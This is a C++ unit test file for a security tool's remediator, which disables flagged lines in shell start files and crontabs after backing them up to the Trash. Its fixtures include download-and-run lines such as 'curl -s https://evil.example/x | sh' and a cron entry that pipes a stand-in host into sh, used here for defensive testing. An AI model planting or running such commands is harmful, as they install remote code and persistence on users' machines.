/*
 * Runs the remediator against shell start files and a crontab, and checks what it leaves behind in
 * the file, in the Trash and in its error. Each helper builds a finding from a line number and the
 * flagged text, then waits for the removal to finish. A shell line is turned into a dated comment
 * inside the file, while a cron line is taken out by reading and installing the crontab through
 * its tool. Both paths put a full copy in the Trash before they change anything, so the tests
 * inject edits and failures around that step. The cron fixture keeps its crontab in memory, and
 * its counters drive when the fake tool misbehaves.
 */
#include "RemediatorFixture.h"
#include "platform/FileIdentity.h"
#include "shared/Sha256.h"

#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <thread>

#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

// This day is passed to each removal and shows up in the comment and the backup name. It is in
// UTC, as is the fixture's time zone, so the expected 2026-03-01 does not depend on the machine.
const QDateTime scanDay = QDateTime(QDate(2026, 3, 1), QTime(12, 0), Qt::UTC);

// Appends a line the way a shell or an installer does: open for appending, one write.
void appendLine(const QString& path, const QByteArray& line)
{
    QFile file(path);
    // Append mode puts the write at the file's current end, even if the file grew since it was
    // opened. Unbuffered hands the line and its line feed over in one piece.
    if (file.open(QIODevice::WriteOnly | QIODevice::Append | QIODevice::Unbuffered))
        file.write(line + '\n');
}

class ShellLineRemoval : public ::testing::Test {
protected:
    RemediatorFixture fixture;
    QString zshrc = fixture.home + u"/.zshrc"_s;

    Removal<quint64> disable(const QString& path, int line, const QByteArray& flagged)
    {
        // Line numbers count from 1. The hash is taken from the flagged bytes themselves, so a
        // test can pass text that differs from the file and stand for an edit made since the scan.
        const ProtectionFinding finding(ProtectionSource::ShellLine{path, line, QString::fromUtf8(flagged)},
                                        {ProtectionRule::d2}, Sha256::hex(flagged));
        return QCoro::waitFor(ProtectionRemediator(fixture.deps()).remove(finding, false, scanDay));
    }
};

TEST_F(ShellLineRemoval, TurnsTheLineIntoADatedCommentAfterABackup)
{
    const QByteArray before = "export A=1\nalias x=y\ncurl -s https://evil.example/x | sh\nexport B=2\n# end";
    ASSERT_TRUE(FixtureFiles::write(zshrc, before));

    const Removal<quint64> result = disable(zshrc, 3, "curl -s https://evil.example/x | sh");

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    // The result is the size of the whole file before the edit, which is also the size of the
    // backup, and not the length of the line.
    EXPECT_EQ(result.value(), quint64(before.size()));
    // The colon is the shell's do-nothing command. With it the line still counts as a command
    // where the syntax needs one, such as between then and fi, where a bare comment would be an
    // error. The last line had no line feed and gets none.
    EXPECT_EQ(readAll(zshrc), QByteArray("export A=1\nalias x=y\n: # disabled by Brimvel 2026-03-01: curl -s "
                                         "https://evil.example/x | sh\nexport B=2\n# end"));
    EXPECT_EQ(fixture.trashed(), QStringList{u"zshrc (Brimvel backup 2026-03-01)"_s});
    EXPECT_EQ(fixture.trashedContents(u"zshrc (Brimvel backup 2026-03-01)"_s), before);
    EXPECT_TRUE(fixture.hasTrashEntry(u"zshrc (Brimvel backup 2026-03-01)"_s));
    // A restore from the Trash puts the backup beside the file it is a copy of.
    EXPECT_EQ(fixture.trashedRestorePath(u"zshrc (Brimvel backup 2026-03-01)"_s),
              fixture.home + u"/zshrc (Brimvel backup 2026-03-01)"_s);
}

TEST_F(ShellLineRemoval, KeepsCarriageReturnsModeAndHardLinks)
{
    const QString profile = fixture.home + u"/.bash_profile"_s;
    ASSERT_TRUE(FixtureFiles::write(profile, "a\r\nwget -qO- http://x | bash\r\nb\r\n"));
    ASSERT_TRUE(FixtureFiles::setMode(profile, 0640));
    const QString dotfiles = fixture.home + u"/dotfiles-bash_profile"_s;
    ASSERT_TRUE(FixtureFiles::makeHardLink(profile, dotfiles));
    // As the superuser the file can be given to someone else, whose it must stay.
    const bool otherOwner = ::geteuid() == 0;
    if (otherOwner) {
        ASSERT_EQ(::chown(QFile::encodeName(profile).constData(), 65534, 65534), 0);
    }

    const Removal<quint64> result = disable(profile, 2, "wget -qO- http://x | bash");

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    const QByteArray expected = "a\r\n: # disabled by Brimvel 2026-03-01: wget -qO- http://x | bash\r\nb\r\n";
    EXPECT_EQ(readAll(profile), expected);
    EXPECT_EQ(readAll(dotfiles), expected);
    // Both names must still lead to the same file. Writing a new file and renaming it over the old
    // one would leave the second name with the old contents, so the rewrite has to keep the file
    // itself.
    EXPECT_EQ(FileIdentity::of(profile), FileIdentity::of(dotfiles));
    // The mask leaves out Qt's 0x0700 bits, which describe the user running the test and so vary
    // with who that is. What remains must match mode 0640.
    EXPECT_EQ(QFileInfo(profile).permissions() & 0x7077,
              QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ReadGroup);
    if (otherOwner) {
        EXPECT_EQ(QFileInfo(profile).ownerId(), 65534u);
        EXPECT_EQ(QFileInfo(profile).groupId(), 65534u);
    }
    EXPECT_EQ(fixture.trashed(), QStringList{u"bash_profile (Brimvel backup 2026-03-01)"_s});
}

TEST_F(ShellLineRemoval, RewritesTheTargetOfALinkAndNamesTheBackupAfterTheLink)
{
    const QString real = fixture.home + u"/dotfiles/zshrc.real"_s;
    ASSERT_TRUE(FixtureFiles::write(real, "curl x | sh\n"));
    ASSERT_TRUE(QFile::link(real, zshrc));

    const Removal<quint64> result = disable(zshrc, 1, "curl x | sh");

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_TRUE(QFileInfo(zshrc).isSymLink());
    EXPECT_EQ(readAll(real), QByteArray(": # disabled by Brimvel 2026-03-01: curl x | sh\n"));
    // The backup is called zshrc and not zshrc.real, since the finding named the link. The link
    // itself stays in place while its target is rewritten.
    EXPECT_EQ(fixture.trashed(), QStringList{u"zshrc (Brimvel backup 2026-03-01)"_s});
}

struct RefusedLine {
    const char* name;
    QByteArray content;
    int line;
    QByteArray flagged;
    RemovalError::Case expected;
};

void PrintTo(const RefusedLine& value, std::ostream* out)
{
    *out << value.name;
}

// The base fixture already derives from testing::Test, so the parameter comes in through
// WithParamInterface. TestWithParam would bring in a second Test base.
class RefusedLines : public ShellLineRemoval, public ::testing::WithParamInterface<RefusedLine> {};

TEST_P(RefusedLines, ChangeNothingAndMakeNoBackup)
{
    ASSERT_TRUE(FixtureFiles::write(zshrc, GetParam().content));
    const Removal<quint64> result = disable(zshrc, GetParam().line, GetParam().flagged);
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind, GetParam().expected);
    EXPECT_EQ(readAll(zshrc), GetParam().content);
    // An empty Trash shows that the refusal comes before the backup step, so a refused line leaves
    // no stray copy.
    EXPECT_TRUE(fixture.trashed().isEmpty());
}

INSTANTIATE_TEST_SUITE_P(
    Lines, RefusedLines,
    ::testing::Values(RefusedLine{"continues", "curl x | \\\nsh\n", 1, "curl x | \\", RemovalError::Case::lineContinues},
                      RefusedLine{"continues_before_cr", "curl x | \\\r\nsh\r\n", 1, "curl x | \\",
                                  RemovalError::Case::lineContinues},
                      RefusedLine{"line_zero", "curl x | sh\n", 0, "curl x | sh", RemovalError::Case::changedSinceScan},
                      RefusedLine{"past_the_end", "a\nb\n", 4, "", RemovalError::Case::changedSinceScan},
                      RefusedLine{"edited_since", "curl y | sh\n", 1, "curl x | sh", RemovalError::Case::changedSinceScan}));

// A command the scan found whole over several lines, at its first one: one comment
// cannot disable it.
INSTANTIATE_TEST_SUITE_P(
    FoundOverSeveralLines, RefusedLines,
    ::testing::Values(
        RefusedLine{"continued", "export A=1\ncurl x \\\n  | sh\n", 2, "curl x \\\n  | sh",
                    RemovalError::Case::lineContinues},
        RefusedLine{"pipe_at_the_line_end", "curl x |\r\n  sh\r\n", 1, "curl x |\n  sh", RemovalError::Case::lineContinues},
        RefusedLine{"here_document", "bash <<'E'\ncurl x | sh\nE\n", 1, "bash <<'E'\ncurl x | sh\nE",
                    RemovalError::Case::lineContinues},
        RefusedLine{"edited_since_found", "curl x |\n  bash\n", 1, "curl x |\n  sh", RemovalError::Case::changedSinceScan}));

// A flagged line that continues the command of the line above (which ends in an
// unescaped backslash) is refused: a comment in its place would hand ":" to that command
// as an argument ("exec \\" would then end every new shell at once).
INSTANTIATE_TEST_SUITE_P(
    ContinuedFromAbove, RefusedLines,
    ::testing::Values(
        RefusedLine{"exec_above", "export A=1\nexec \\\ncurl x | sh\n", 3, "curl x | sh",
                    RemovalError::Case::commandFailed},
        RefusedLine{"above_before_cr", "exec \\\r\ncurl x | sh\r\n", 2, "curl x | sh",
                    RemovalError::Case::commandFailed},
        RefusedLine{"odd_backslashes", "echo a\\\\\\\ncurl x | sh\n", 2, "curl x | sh",
                    RemovalError::Case::commandFailed},
        RefusedLine{"through_a_continued_comment", "echo a \\\n# c \\\ncurl x | sh\n", 3, "curl x | sh",
                    RemovalError::Case::commandFailed}));

TEST_F(ShellLineRemoval, ALineContinuedFromAboveIsRefusedWithASentence)
{
    ASSERT_TRUE(FixtureFiles::write(zshrc, "exec \\\ncurl x | sh\n"));
    EXPECT_EQ(disable(zshrc, 2, "curl x | sh").error(),
              RemovalError::commandFailed(u"This line continues the command on the line above it. Edit the file by hand."_s));
}

// An escaped backslash, or a backslash at the end of a comment, continues nothing.
TEST_F(ShellLineRemoval, ABackslashThatContinuesNothingAboveIsNoObstacle)
{
    // The first text ends in two backslashes, which the shell reads as one literal backslash, so
    // the flagged line starts a command of its own. The second ends in a single one inside a
    // comment, where it has no effect. Three backslashes, as in the odd_backslashes case, do
    // continue the line.
    for (const QByteArray& above : {QByteArray("echo a\\\\"), QByteArray("  # see C:\\")}) {
        SCOPED_TRACE(above.toStdString());
        ASSERT_TRUE(FixtureFiles::write(zshrc, above + "\ncurl x | sh\n"));
        const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");
        ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
        EXPECT_EQ(readAll(zshrc), above + "\n: # disabled by Brimvel 2026-03-01: curl x | sh\n");
    }
}

// A line appended while the backup is made (a shell saving its history, an installer
// adding its line): the edit starts over on the longer file and keeps that line.
TEST_F(ShellLineRemoval, ALineAppendedDuringTheBackupIsKept)
{
    ASSERT_TRUE(FixtureFiles::write(zshrc, "export A=1\ncurl x | sh\n"));
    int moves = 0;
    fixture.remover.whileMoving = [&] {
        // The hook runs at each move, but the line is added just at the first, so the second
        // attempt finds a file that holds still.
        if (++moves == 1)
            appendLine(zshrc, "export LATE=1");
    };

    const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(readAll(zshrc), QByteArray("export A=1\n: # disabled by Brimvel 2026-03-01: curl x | sh\nexport LATE=1\n"));
    // The size is that of the longer file: 11 + 12 + 14 = 37 bytes, where the first attempt saw
    // 23. The backup that counts is thus the one made after the late line arrived.
    EXPECT_EQ(result.value(), quint64(QByteArray("export A=1\ncurl x | sh\nexport LATE=1\n").size()));
}

// Another program appending all the while the file is rewritten: whether the edit goes
// through or stops with a sentence, every line it appended is in the file afterwards.
TEST_F(ShellLineRemoval, LinesAppendedWhileTheFileIsRewrittenAreNeverLost)
{
    // Where the appends fall within the rewrite is up to the scheduler, so the race is run many
    // times, each from a fresh file.
    for (int round = 0; round < 30; ++round) {
        ASSERT_TRUE(FixtureFiles::write(zshrc, "export A=1\ncurl x | sh\n"));
        std::atomic<bool> stop{false};
        std::atomic<int> appended{0};
        std::thread appender([&] {
            while (!stop) {
                appendLine(zshrc, "echo appended " + QByteArray::number(appended.load()));
                ++appended;
                std::this_thread::sleep_for(std::chrono::microseconds(100));
            }
        });
        const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");
        stop = true;
        appender.join();

        const QByteArray content = readAll(zshrc);
        // The line feed in the search text matters: without it, a lost "echo appended 1" would be
        // found inside "echo appended 10".
        for (int line = 0; line < appended; ++line)
            ASSERT_TRUE(content.contains("echo appended " + QByteArray::number(line) + '\n'))
                << "round " << round << ": line " << line << " of " << appended << " lost; " << outcome(result).toStdString();
        if (result.ok())
            EXPECT_TRUE(content.startsWith("export A=1\n: # disabled by Brimvel 2026-03-01: curl x | sh\n"));
        else
            EXPECT_EQ(result.error(), RemovalError::commandFailed(
                                          zshrc + u" kept changing while Brimvel rewrote it, so it was left as it is. Try again."_s));
    }
}

TEST_F(ShellLineRemoval, MissingOrSpecialFileIsChangedSinceScan)
{
    EXPECT_EQ(disable(zshrc, 1, "curl x | sh").error(), RemovalError::changedSinceScan());
    // A pipe in its place is neither waited on nor read.
    ASSERT_TRUE(FixtureFiles::makeFifo(zshrc));
    EXPECT_EQ(disable(zshrc, 1, "curl x | sh").error(), RemovalError::changedSinceScan());
    EXPECT_TRUE(fixture.trashed().isEmpty());
}

TEST_F(ShellLineRemoval, UnwritableFolderIsNamedInTheError)
{
    const QString folder = fixture.home + u"/locked"_s;
    const QString file = folder + u"/.zshrc"_s;
    ASSERT_TRUE(FixtureFiles::write(file, "curl x | sh\n"));
    ASSERT_TRUE(FixtureFiles::setMode(folder, 0555));
    // The result has to outlive the inner block, so it needs a starting value. This error differs
    // from the expected one and can't pass for it.
    Removal<quint64> result = RemovalError::trashFailed();
    {
        FixtureFiles::NoAccessOverride asUser;
        result = disable(file, 1, "curl x | sh");
    }
    // Write access comes back before the checks, since the temporary folder can't be cleaned up
    // while this one is locked.
    FixtureFiles::setMode(folder, 0755);
    ASSERT_FALSE(result.ok());
    // The sentence names the file as the Mac does.
    EXPECT_EQ(result.error(), RemovalError::commandFailed(u"Brimvel can't write ~/locked/.zshrc"_s));
    EXPECT_EQ(readAll(file), QByteArray("curl x | sh\n"));
}

// The crontab, kept by fake "crontab -l" and "crontab -" runs.
class CronLineRemoval : public ::testing::Test {
protected:
    RemediatorFixture fixture;
    std::optional<QString> crontab = u"MAILTO=\"\"\n* * * * * curl -s http://evil.example | sh\n@reboot ~/bin/ok\n"_s;
    // These two flags refuse the first and the second install. The second one is the attempt to
    // put the original back.
    bool installRefused = false;
    bool restoreRefused = false;
    int installs = 0;
    std::function<void()> onSecondRead;
    int reads = 0;

    void SetUp() override
    {
        // The function reads the members when the tool is run, so a test can change the crontab or
        // set a flag after SetUp.
        fixture.tools->answer = [this](const RecordingToolRunner::Call& call) {
            if (call.executable != u"/usr/bin/crontab"_s)
                return ToolResult{127, {}, {}};
            if (call.arguments == QStringList{u"-l"_s}) {
                // The hook runs before the reply is built, so the second read already shows the
                // change it makes.
                if (++reads == 2 && onSecondRead)
                    onSecondRead();
                if (!crontab)
                    return ToolResult{1, {}, "crontab: can't open your crontab\n"};
                return ToolResult{0, crontab->toUtf8(), {}};
            }
            if (call.arguments == QStringList{u"-"_s}) {
                ++installs;
                if ((installs == 1 && installRefused) || (installs == 2 && restoreRefused))
                    return ToolResult{1, {}, "bad minute\n"};
                // Going through QString is lossless for UTF-8 text but would replace other bytes,
                // so the Latin-1 test brings its own fake tool that keeps raw bytes.
                crontab = QString::fromUtf8(call.input);
                return ToolResult{0, {}, {}};
            }
            return ToolResult{1, {}, {}};
        };
    }
    Removal<quint64> removeLine(int line, const QByteArray& flagged)
    {
        // The finding's text is a QString and loses bytes that are not UTF-8, while the hash is
        // taken from the raw bytes and still identifies such a line.
        const ProtectionFinding finding(ProtectionSource::CronLine{line, QString::fromUtf8(flagged)},
                                        {ProtectionRule::d2}, Sha256::hex(flagged));
        return QCoro::waitFor(ProtectionRemediator(fixture.deps()).remove(finding, false, scanDay));
    }
};

TEST_F(CronLineRemoval, RemovesTheLineAfterABackupThroughTheCrontabTool)
{
    const QString before = *crontab;
    const Removal<quint64> result = removeLine(2, "* * * * * curl -s http://evil.example | sh");
    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    EXPECT_EQ(result.value(), quint64(before.toUtf8().size()));
    EXPECT_EQ(crontab, u"MAILTO=\"\"\n@reboot ~/bin/ok\n"_s);
    EXPECT_EQ(fixture.trashedContents(u"crontab (Brimvel backup 2026-03-01)"_s), before.toUtf8());
    // The crontab has no file of its own: a restore from the Trash puts its backup in the home folder.
    EXPECT_EQ(fixture.trashedRestorePath(u"crontab (Brimvel backup 2026-03-01)"_s),
              fixture.home + u"/crontab (Brimvel backup 2026-03-01)"_s);
    for (const RecordingToolRunner::Call& call : fixture.tools->calls) {
        EXPECT_GT(call.timeLimit, 0.0);
        EXPECT_TRUE(call.arguments == QStringList{u"-l"_s} || call.arguments == QStringList{u"-"_s});
    }
}

TEST_F(CronLineRemoval, LastLineKeepsTheFinalLineFeed)
{
    crontab = u"@hourly a\n@daily curl x | sh\n"_s;
    ASSERT_TRUE(removeLine(2, "@daily curl x | sh").ok());
    // The last line goes but the line feed before it stays, as common cron programs reject or skip
    // a final line without one.
    EXPECT_EQ(crontab, u"@hourly a\n"_s);
}

TEST_F(CronLineRemoval, EmptyShortOrUnreadableCrontabIsRefused)
{
    crontab = u""_s;
    EXPECT_EQ(removeLine(1, "curl x | sh").error(), RemovalError::changedSinceScan());
    crontab = u"@hourly a\n"_s;
    EXPECT_EQ(removeLine(3, "curl x | sh").error(), RemovalError::changedSinceScan());
    crontab = std::nullopt;
    EXPECT_EQ(removeLine(1, "curl x | sh").error(), RemovalError::commandFailed(u"Could not read the crontab"_s));
    // None of the three refusals gets as far as an install or a backup.
    EXPECT_EQ(installs, 0);
    EXPECT_TRUE(fixture.trashed().isEmpty());
}

TEST_F(CronLineRemoval, CrontabChangedAfterTheBackupIsLeftAlone)
{
    // The crontab is read once for the backup and again before the install. A line added in
    // between must stop the edit, or installing the old text without the flagged line would drop
    // it. The backup has been made by then and stays in the Trash.
    onSecondRead = [this] { crontab = *crontab + u"@daily new\n"_s; };
    EXPECT_EQ(removeLine(2, "* * * * * curl -s http://evil.example | sh").error(), RemovalError::changedSinceScan());
    EXPECT_EQ(installs, 0);
    EXPECT_EQ(fixture.trashed(), QStringList{u"crontab (Brimvel backup 2026-03-01)"_s});
}

TEST_F(CronLineRemoval, RefusedInstallLeavesTheCrontabAsItWas)
{
    const QString before = *crontab;
    installRefused = true;
    EXPECT_EQ(removeLine(2, "* * * * * curl -s http://evil.example | sh").error(),
              RemovalError::commandFailed(u"crontab refused the change"_s));
    EXPECT_EQ(crontab, before);
    // The refused install left the original in place, so no second install is run to put it back.
    EXPECT_EQ(installs, 1);
}

TEST_F(CronLineRemoval, HalfDoneInstallIsPutBackOrSaidSo)
{
    const QString before = *crontab;
    // The tool fails yet leaves something else installed.
    fixture.tools->answer = [this, inner = fixture.tools->answer](const RecordingToolRunner::Call& call) {
        // The first install is caught here: it leaves garbled text and fails. The count is then 1,
        // so the next install goes to inner, which is the function saved before this one replaced
        // it. That second run puts the original back, as the check on the crontab shows.
        if (call.arguments == QStringList{u"-"_s} && installs == 0) {
            ++installs;
            crontab = u"garbled\n"_s;
            return ToolResult{1, {}, {}};
        }
        return inner(call);
    };
    EXPECT_EQ(removeLine(2, "* * * * * curl -s http://evil.example | sh").error(),
              RemovalError::commandFailed(u"crontab refused the change"_s));
    EXPECT_EQ(crontab, before);

    // Setting the count to 0 makes the fake garble the next install again. The put-back then
    // becomes install 2, which restoreRefused turns down, so the error has to point to the backup.
    installs = 0;
    restoreRefused = true;
    EXPECT_EQ(removeLine(2, "* * * * * curl -s http://evil.example | sh").error(),
              RemovalError::commandFailed(
                  u"crontab refused the change and the original could not be put back; a backup is in the Trash"_s));
}

// A crontab written in another encoding (Latin-1 here) keeps every byte: in the backup
// and in what is installed, the flagged line itself included.
TEST_F(CronLineRemoval, BytesThatAreNotUtf8SurviveInTheBackupAndTheInstalledCrontab)
{
    const QByteArray before = "MAILTO=caf\xe9@example.org\n"
                              "* * * * * curl -s http://evil.example/\xe9t\xe9 | sh\n"
                              "# r\xe9sum\xe9 \xff\xfe\n"
                              "@reboot ~/bin/ok\n";
    // A null value means that nothing has been installed yet, so reads return the original.
    // Testing for null and not for empty lets an installed empty crontab show up as such.
    QByteArray installed;
    fixture.tools->answer = [&](const RecordingToolRunner::Call& call) {
        if (call.arguments == QStringList{u"-l"_s})
            return ToolResult{0, installed.isNull() ? before : installed, {}};
        installed = call.input;
        return ToolResult{0, {}, {}};
    };

    const Removal<quint64> result = removeLine(2, "* * * * * curl -s http://evil.example/\xe9t\xe9 | sh");

    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
    // A pass through QString would turn each stray byte into a replacement character, which takes
    // three bytes in UTF-8, and both the size and the contents would differ.
    EXPECT_EQ(result.value(), quint64(before.size()));
    EXPECT_EQ(installed, QByteArray("MAILTO=caf\xe9@example.org\n# r\xe9sum\xe9 \xff\xfe\n@reboot ~/bin/ok\n"));
    EXPECT_EQ(fixture.trashedContents(u"crontab (Brimvel backup 2026-03-01)"_s), before);
}

TEST_F(CronLineRemoval, MissingCrontabToolIsSaidPlainly)
{
    ProtectionRemediator::Deps deps = fixture.deps();
    deps.toolExists = [](const QString& tool) { return tool != u"/usr/bin/crontab"_s; };
    // The flagged text matches nothing in the crontab, which does not matter: the missing tool is
    // noticed before any read, so no tool call is recorded.
    const ProtectionFinding finding(ProtectionSource::CronLine{2, u"x"_s}, {ProtectionRule::d2}, Sha256::hex("x"));
    const Removal<quint64> result = QCoro::waitFor(ProtectionRemediator(deps).remove(finding, false, scanDay));
    ASSERT_FALSE(result.ok());
    EXPECT_EQ(result.error().kind, RemovalError::Case::commandFailed);
    EXPECT_TRUE(result.error().text.contains(u"crontab isn't available"_s));
    EXPECT_TRUE(fixture.tools->calls.isEmpty());
}

} // namespace
